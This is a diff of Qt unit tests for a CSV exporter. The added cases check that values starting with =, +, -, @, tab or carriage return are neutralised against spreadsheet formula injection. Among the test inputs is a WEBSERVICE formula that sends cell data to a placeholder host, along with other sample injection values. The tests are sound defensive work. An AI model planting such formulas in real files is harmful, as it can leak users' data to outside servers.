@@ -22,8 +22,24 @@ private slots:
             << SQLResult{{"c"}, {{"one\ntwo"}}, {}} << "c\n\"one\ntwo\"\n";
         // Readers of the common form end a record at a carriage return, so it is quoted too.
         QTest::newRow("carriage return") << SQLResult{{"c"}, {{"a\rb"}}, {}} << "c\n\"a\rb\"\n";
-        QTest::newRow("tab and spaces as they are")
-            << SQLResult{{"c", "d"}, {{"\t", "  x  "}}, {}} << "c,d\n\t,  x  \n";
+        QTest::newRow("tab inside and spaces as they are")
+            << SQLResult{{"c", "d"}, {{"a\tb", "  x  "}}, {}} << "c,d\na\tb,  x  \n";
+        // Text from the phone that a spreadsheet would run as a formula is read as text.
+        QTest::newRow("a formula's equals sign")
+            << SQLResult{{"c"}, {{"=WEBSERVICE(\"http://x/?\"&A1)"}}, {}}
+            << "c\n\"'=WEBSERVICE(\"\"http://x/?\"\"&A1)\"\n";
+        QTest::newRow("a hyperlink formula")
+            << SQLResult{{"c"}, {{"=HYPERLINK(1)"}}, {}} << "c\n'=HYPERLINK(1)\n";
+        QTest::newRow("plus, minus and at signs")
+            << SQLResult{{"a", "b", "c"}, {{"+1+cmd", "-2+3", "@SUM(1)"}}, {}}
+            << "a,b,c\n'+1+cmd,'-2+3,'@SUM(1)\n";
+        QTest::newRow("a leading tab or carriage return")
+            << SQLResult{{"a", "b"}, {{"\t=1", "\r=1"}}, {}} << "a,b\n'\t=1,\"'\r=1\"\n";
+        QTest::newRow("a formula in the header")
+            << SQLResult{{"=1+1"}, {}, {}} << "'=1+1\n";
+        QTest::newRow("plain numbers stay numbers")
+            << SQLResult{{"a", "b", "c", "d"}, {{"-12.5", "+44", "-3e5", "-"}}, {}}
+            << "a,b,c,d\n-12.5,+44,-3e5,'-\n";
         QTest::newRow("empty cells")
             << SQLResult{{"a", "b", "c"}, {{"", "", ""}}, {}} << "a,b,c\n,,\n";
         QTest::newRow("header quoted by the same rule")
